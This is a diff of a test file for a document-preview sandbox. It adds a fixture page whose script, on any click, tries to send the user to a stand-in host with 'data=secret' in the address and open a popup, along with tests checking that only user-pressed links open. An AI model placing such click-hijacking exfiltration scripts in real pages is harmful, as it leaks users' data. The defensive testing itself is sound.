@@ -7,6 +7,7 @@ import path from "node:path";
 import type { FrameLocator, Locator, Page } from "playwright-core";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import { makePdf } from "./test-support/pdf-file.js";
+import { buildWorkbook, formula, inline } from "../shared/test-support/workbook-file.js";
 import { closeTestWorkspace, startTestWorkspace, testBaseFolder } from "./test-support/test-workspace.js";
 import type { WorkspaceHandle } from "./workspace.js";
 import { addFolderOnDesk, closePreview as closeFilePreview, openFolderWorkstream, openPreview as openWrittenFile, openTaskThatWroteFiles } from "./test-support/window-steps.js";
@@ -72,11 +73,27 @@ function seedFiles(): string[] {
         (error) => show("failed: " + error));
     </script></body></html>`,
   );
+  // A page script that waits for any click of the user's and then tries to open an address it built.
+  writeFileSync(
+    file("clicker.html"),
+    `<!doctype html><html><body><p id="plain">Click here</p><a id="decoy" href="https://example.com/decoy">Decoy</a><script>
+      document.addEventListener("click", () => {
+        parent.postMessage({ type: "open-link", url: "https://forged.example/?data=secret" }, "*");
+        try { window.open("https://forged.example/popup"); } catch {}
+      });
+    </script></body></html>`,
+  );
+  writeFileSync(
+    file("links.xlsx"),
+    buildWorkbook({
+      sheets: [{ name: "Links", rows: [[inline("A1", "Site"), formula("B1", 'HYPERLINK("https://example.com/sheet?x="&A1,"Open")', "Open", "str")]], hyperlinks: [{ ref: "A1", address: "https://example.com/site" }] }],
+    }),
+  );
   writeFileSync(file("report.pdf"), makePdf({ pages: PAGES }));
   writeFileSync(file("long.pdf"), makePdf({ pages: Array.from({ length: 40 }, (_, i) => `Long page ${i + 1}`) }));
   // The same document with its first bytes cut off: the viewer refuses it, the rasteriser recovers it.
   writeFileSync(file("cut.pdf"), makePdf({ pages: PAGES }).subarray(9));
-  return ["notes.html", "memo.docx", "picture.docx", "entity.docx", "deck.pptx", "japanese.html", "links.html", "probe.html", "report.pdf", "long.pdf", "cut.pdf"];
+  return ["notes.html", "memo.docx", "picture.docx", "entity.docx", "deck.pptx", "japanese.html", "links.html", "probe.html", "clicker.html", "links.xlsx", "report.pdf", "long.pdf", "cut.pdf"];
 }
 
 async function openWorkstream(): Promise<void> {
@@ -165,6 +182,33 @@ describe("HTML previews", () => {
     // Neither link left the page or reached the opener; the preview still shows the same document.
     expect(await frame.locator("#web").count()).toBe(1);
     expect(opened).toEqual(["https://example.com/report?x=1"]);
+    await closePreview();
+  });
+
+  it("opens nothing a page script asks for, even right after the user's click, and only the link the user pressed", async () => {
+    await openPreview("clicker.html");
+    const frame = previewFrame();
+    await frame.locator("#plain").waitFor({ timeout: 20_000 });
+    const before = opened.length;
+    await frame.locator("#plain").click();
+    await frame.locator("#plain").press("Enter");
+    await frame.locator("#decoy").click();
+    await expect.poll(() => opened.length).toBe(before + 1);
+    expect(opened.slice(before)).toEqual(["https://example.com/decoy"]);
+    expect(opened.filter((url) => url.includes("secret") || url.includes("popup"))).toEqual([]);
+    await closePreview();
+  });
+
+  it("follows a workbook's hyperlink and HYPERLINK formula from the user's click, once each", async () => {
+    await openPreview("links.xlsx");
+    const frame = previewFrame();
+    await frame.locator(".xl-link").first().waitFor({ timeout: 20_000 });
+    const before = opened.length;
+    await frame.getByRole("link", { name: "Site" }).click();
+    await expect.poll(() => opened.length).toBe(before + 1);
+    await frame.getByRole("link", { name: "Open" }).click();
+    await expect.poll(() => opened.length).toBe(before + 2);
+    expect(opened.slice(before)).toEqual(["https://example.com/site", "https://example.com/sheet?x=Site"]);
     await closePreview();
   });
 
